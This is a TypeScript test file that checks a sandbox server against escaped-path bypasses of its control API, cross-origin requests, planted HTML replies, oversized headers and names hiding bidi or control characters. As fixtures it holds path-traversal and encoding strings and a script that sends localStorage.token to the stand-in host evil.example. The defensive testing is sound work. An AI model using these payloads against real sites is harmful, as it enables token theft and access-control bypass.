/*
 * Runs the sandbox server for each test and checks how it answers oddly spelt paths, planted
 * replies, oversized headers and names with control characters. Each test gets its own server and
 * temporary web folder, held in `s` and `webDir`, so state left by one test does not reach the
 * next. Requests whose exact path matters go through `raw`, while ordinary set-up and state checks
 * use the harness's `call`, `control` and `login`. The control API is tried both with a foreign
 * Origin, which must be refused, and without one, which must still work.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { type IncomingHttpHeaders, request } from 'node:http';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { type Running, start } from './test/harness';

// What an outsider sends that the sandbox must not take at face value: addresses spelled
// so that a path rule and the router would read them differently, canned answers that
// would run as pages, and names that hide or turn around the text beside them.

const A = '09121111111';
const CLOSED_SHOP = '09126666666';
const NEW = '09127000001';
/**
 * Adding this header is what turns a request into one from another site's page; the same path sent
 * without it is expected to succeed.
 */
const FOREIGN = { Origin: 'http://evil.example' };

interface Raw {
  status: number;
  headers: IncomingHttpHeaders;
  body: string;
}

/** Sends the path exactly as written: fetch would resolve "." and "%2e%2e" before sending. */
function raw(
  url: string,
  path: string,
  opts: { method?: string; headers?: Record<string, string>; body?: unknown } = {},
): Promise<Raw> {
  const { hostname, port } = new URL(url);
  // Undefined means no body at all, so neither text nor a content type is sent. An explicit null
  // still goes out as the JSON text null.
  const body = opts.body === undefined ? undefined : JSON.stringify(opts.body);
  const headers = { ...opts.headers, ...(body ? { 'content-type': 'application/json' } : {}) };
  return new Promise((resolve, reject) => {
    // `agent: false` gives each request its own connection, so no pooled socket stays open to hold
    // up closing the server after the test.
    const req = request(
      { hostname, port, path, method: opts.method ?? 'GET', headers, agent: false },
      (res) => {
        let text = '';
        // Decoding on the stream keeps a Persian letter whole when its bytes are split between two
        // chunks.
        res.setEncoding('utf8');
        res.on('data', (c: string) => (text += c));
        res.on('end', () =>
          resolve({ status: res.statusCode ?? 0, headers: res.headers, body: text }),
        );
      },
    );
    req.on('error', reject);
    req.end(body);
  });
}

/**
 * Node lower-cases incoming header names, so one lower-case prefix finds every CORS header
 * whatever case the server wrote.
 */
const corsHeaders = (res: Raw) => Object.keys(res.headers).filter((h) => h.startsWith('access-'));

let s: Running;
let webDir: string;
beforeEach(async () => {
  webDir = mkdtempSync(join(tmpdir(), 'sandbox-hardening-'));
  // Gives the server an app page to send, which the '/trade' case in the header tests relies on.
  writeFileSync(join(webDir, 'index.html'), '<!doctype html><title>app</title>');
  s = await start({ webDir });
  // Leaves a one-time code waiting for NEW. Tests below read it back as 123456, so a refusal there
  // is about the path or the origin and not about a missing code.
  await s.call('POST', '/api/v3/check-mobile-exists', { body: { mobile: NEW } });
});
// The server is closed before its web folder is removed, so it never serves from a folder that is
// gone.
afterEach(async () => {
  await s.close();
  rmSync(webDir, { recursive: true, force: true });
});

// An escaped letter is only another spelling: %73 is "s", so '/%73andbox' must meet the same rule
// as '/sandbox'. Escaped separators, dot segments and NUL could change where a segment ends, and
// such paths are refused outright.
describe('one reading of the path', () => {
  // 403: the control guard saw the control API; 400: the path itself is refused.
  it.each([
    ['%73andbox', `/%73andbox/otp/${NEW}`, 403],
    ['sandbo%78', `/sandbo%78/otp/${NEW}`, 403],
    ['an escaped segment after it', `/sandbox/%6ftp/${NEW}`, 403],
    ['%2Fsandbox', `/%2Fsandbox/otp/${NEW}`, 400],
    ['a lower-case %2f', `/sandbox%2fotp/${NEW}`, 400],
    ['%5C', `/sandbox%5Cotp/${NEW}`, 400],
    ['a bare backslash', `/sandbox\\otp/${NEW}`, 400],
    ['a double escape %252F', `/sandbox%252Fotp/${NEW}`, 400],
    ['/./sandbox', `/./sandbox/otp/${NEW}`, 400],
    ['an escaped ..', `/api/%2e%2e/sandbox/otp/${NEW}`, 400],
    ['a trailing %00', `/sandbox/otp/${NEW}%00`, 400],
    ['a broken escape', `/%73andbox/otp/%E0%A4%A`, 400],
  ])(
    'keeps the control API from a foreign page that spells it with %s',
    async (_name, path, status) => {
      const res = await raw(s.url, path, { headers: FOREIGN });
      expect(res.status).toBe(status);
      // 123456 is the code a permitted caller gets for NEW, so this catches a refusal that still
      // carries the answer in its body.
      expect(res.body).not.toContain('123456');
      expect(corsHeaders(res)).toEqual([]);
    },
  );

  it.each([
    ['a reset', '/%73andbox/reset', {}],
    ['closing the desk', '/sandbox/%64esk', { open: false }],
    [
      'planting a fault',
      '/sandbo%78/faults',
      { path: '/api/v3/get-support-phones', status: 200, body: '<script>1</script>' },
    ],
  ])('refuses %s sent from a foreign page under an escaped path', async (_name, path, body) => {
    expect((await raw(s.url, path, { method: 'POST', headers: FOREIGN, body })).status).toBe(403);
    // A 403 alone would not show that the call had no effect. The state is read back to see that
    // the desk is still open and no fault was planted, and the code read after it would be lost
    // had the reset run.
    const state = (await s.call('GET', '/sandbox')).body;
    expect(state.desk.open).toBe(true);
    expect(state.faults).toEqual([]);
    expect((await s.call('GET', `/sandbox/otp/${NEW}`)).status).toBe(200);
  });

  it.each([
    ['pane%6c', '/api/v3/pane%6c/homepage', 401],
    ['an escaped shop', '/api/v3/panel/s%68op/categories', 401],
    ['an escaped blog list', '/api/v3/pane%6c/blogs?page=1', 401],
    ['%2F for the separator', '/api/v3/panel%2Fhomepage', 400],
    ['/./', '/api/v3/./panel/homepage', 400],
    ['a trailing %00', '/api/v3/panel/homepage%00', 400],
  ])('asks for a token on the panel spelt with %s', async (_name, path, status) => {
    const res = await raw(s.url, path);
    expect(res.status).toBe(status);
    expect(JSON.parse(res.body).message).toMatch(/[\u0600-\u06FF]/);
    // The refusal must be a deliberate answer; a path that made a handler throw would leave an
    // "error in" line in the log.
    expect(s.logs.filter((l) => l.startsWith('error in'))).toEqual([]);
  });

  it('still answers tools and the app under an escaped spelling, as the router reads it', async () => {
    const code = await raw(s.url, `/%73andbox/otp/${NEW}`);
    expect(JSON.parse(code.body)).toEqual({ code: '123456' });
    const token = await s.login(A);
    const home = await raw(s.url, '/api/v3/pane%6c/homepage', {
      headers: { Authorization: `Bearer ${token}` },
    });
    expect(home.status).toBe(200);
    expect(home.headers['access-control-allow-origin']).toBe('*');
  });

  // The login succeeds and the token is sent, so the 403 comes from the shop being closed and not
  // from a missing token, which would give 401.
  it('keeps a closed shop closed under an escaped path', async () => {
    const token = await s.login(CLOSED_SHOP);
    const res = await raw(s.url, '/api/v3/panel/s%68op/categories', {
      headers: { Authorization: `Bearer ${token}` },
    });
    expect(res.status).toBe(403);
  });

  it('answers a fault planted for a path under any spelling of it', async () => {
    await s.control('/faults', { path: '/api/v3/get-support-phones', status: 503, body: null });
    // The fault is planted under the plain path but met under an escaped one (%73 is "s"). It
    // answers once: this request uses it up, and the plain request after it gets the normal 200.
    expect((await raw(s.url, '/api/v3/get-%73upport-phones')).status).toBe(503);
    expect((await raw(s.url, '/api/v3/get-support-phones')).status).toBe(200);
  });
});

describe('canned answers', () => {
  it('sends a planted page as the JSON the API always answers, never as HTML', async () => {
    const page = '<html><script>fetch("//evil.example/?" + localStorage.token)</script></html>';
    await s.control('/faults', { path: '/api/v3/get-support-phones', status: 200, body: page });
    const res = await raw(s.url, '/api/v3/get-support-phones');
    // The planted text goes out unchanged, not quoted as a JSON string, so the content type and
    // nosniff are what keep a browser from rendering it as a page.
    expect(res.body).toBe(page);
    expect(res.headers['content-type']).toBe('application/json; charset=utf-8');
    expect(res.headers['x-content-type-options']).toBe('nosniff');
  });
});

describe('headers on every answer', () => {
  // Writes to a bare socket to get the server's reply as raw text. The 20,000-byte header exceeds
  // Node's default limit of 16 KB, so the parser gives up before any route runs. The promise
  // settles only when the connection closes, so the server must hang up after replying.
  const overflow = (url: string) =>
    new Promise<string>((resolve, reject) => {
      const { hostname, port } = new URL(url);
      const socket = connect(Number(port), hostname, () =>
        socket.write(`GET / HTTP/1.1\r\nHost: x\r\nX-Big: ${'a'.repeat(20_000)}\r\n\r\n`),
      );
      let text = '';
      socket.on('data', (c) => (text += String(c)));
      socket.on('close', () => resolve(text));
      socket.on('error', reject);
    });

  it.each([
    ['an API answer', '/api/v3/get-support-phones', {}],
    ['a refused token', '/api/v3/panel/homepage', {}],
    ['an unknown API path', '/api/v3/nowhere', {}],
    ['a refused control call', '/sandbox', FOREIGN],
    ['a refused path', '/sandbox%2Fotp', {}],
    ['a broken escape', '/%E0%A4%A', {}],
    ['a picture', '/sandbox/pictures/banks/1.png', {}],
    ['the app page', '/trade', {}],
    ['the download page', '/sandbox/download', {}],
  ])('sends nosniff and no referrer with %s', async (_name, path, headers) => {
    const res = await raw(s.url, path, { headers });
    expect(res.headers['x-content-type-options']).toBe('nosniff');
    expect(res.headers['referrer-policy']).toBe('no-referrer');
  });

  // Headers set while handling a request would be absent here, because the request never gets that
  // far; this reply has to carry them on its own.
  it('sends them with a request refused before it reached a route', async () => {
    const answer = await overflow(s.url);
    expect(answer).toMatch(/^HTTP\/1\.1 431 /);
    expect(answer).toMatch(/\r\nX-Content-Type-Options: nosniff\r\n/i);
    expect(answer).toMatch(/\r\nReferrer-Policy: no-referrer\r\n/i);
  });
});

describe('names', () => {
  // The data token 'x' is not one the server issued, so sign-up cannot complete; a good name is
  // recognised by data_token being the only field left with an error.
  const register = (name: string) =>
    s.call('POST', '/api/v3/register', {
      body: {
        mobile: NEW,
        name,
        national_code: '0012345678',
        birthdate: '1370/01/01',
        password: '123456',
        password_confirmation: '123456',
        data_token: 'x',
      },
    });
  const editProfile = async (name: string) =>
    s.call('POST', '/api/v3/panel/profile/edit-profile', {
      token: await s.login(A),
      body: { name },
    });
  // The slip is sent as a multipart form, whose plain fields are text, hence the quoted numbers.
  const slipOwner = async (name: string) => {
    const form = new FormData();
    for (const [k, v] of Object.entries({
      type: '1',
      price: '1000000',
      owner_name: name,
      shaba: '120000000000000000000001',
      bank_id: '1',
    }))
      form.append(k, v);
    return s.call('POST', '/api/v3/panel/receipts/store', { token: await s.login(A), body: form });
  };
  const sends = [
    ['sign-up', 'name', register],
    ['the profile', 'name', editProfile],
    ['a slip owner', 'owner_name', slipOwner],
  ] as const;

  // Pairs every entry point with every bad name, 3 × 6 = 18 tests. The place and the kind of
  // character come first in each row because the title's two %s take them in that order.
  it.each(
    sends.flatMap(([where, field, send]) =>
      [
        ['a right-to-left override', 'علی \u202Eیدیضر'],
        ['a left-to-right embedding', '\u202Aعلی رضایی'],
        ['an isolate', 'علی \u2066رضایی\u2069'],
        ['a NUL', 'علی\u0000 رضایی'],
        ['a line feed inside', 'علی\nرضایی'],
        ['a C1 control', 'علی\u0085رضایی'],
      ].map(([what, name]) => [where, what, field, send, name] as const),
    ),
  )(
    'refuses at %s a name with %s, in Persian on the field',
    async (_w, _what, field, send, name) => {
      const res = await send(name);
      expect(res.status).toBe(422);
      expect(res.body.errors[field]).toEqual([
        'نام نباید کاراکترهای کنترلی یا تغییر جهت متن داشته باشد',
      ]);
      // The top-level message must repeat the name's error, even at sign-up, where the data token
      // is wrong as well.
      expect(res.body.message).toBe(res.body.errors[field][0]);
    },
  );

  // U+200C is invisible too, but ordinary Persian spelling needs it, so a rule that refused every
  // invisible character would fail here.
  it.each(sends)(
    'takes at %s a name spelt with the zero-width non-joiner',
    async (_w, _f, send) => {
      // The profile and the slip are stored; sign-up gets as far as its one-time data token.
      const res = await send('سارا نوری\u200Cزاده');
      if (res.status === 422) expect(Object.keys(res.body.errors)).toEqual(['data_token']);
      else expect(res.status).toBe(200);
    },
  );
});
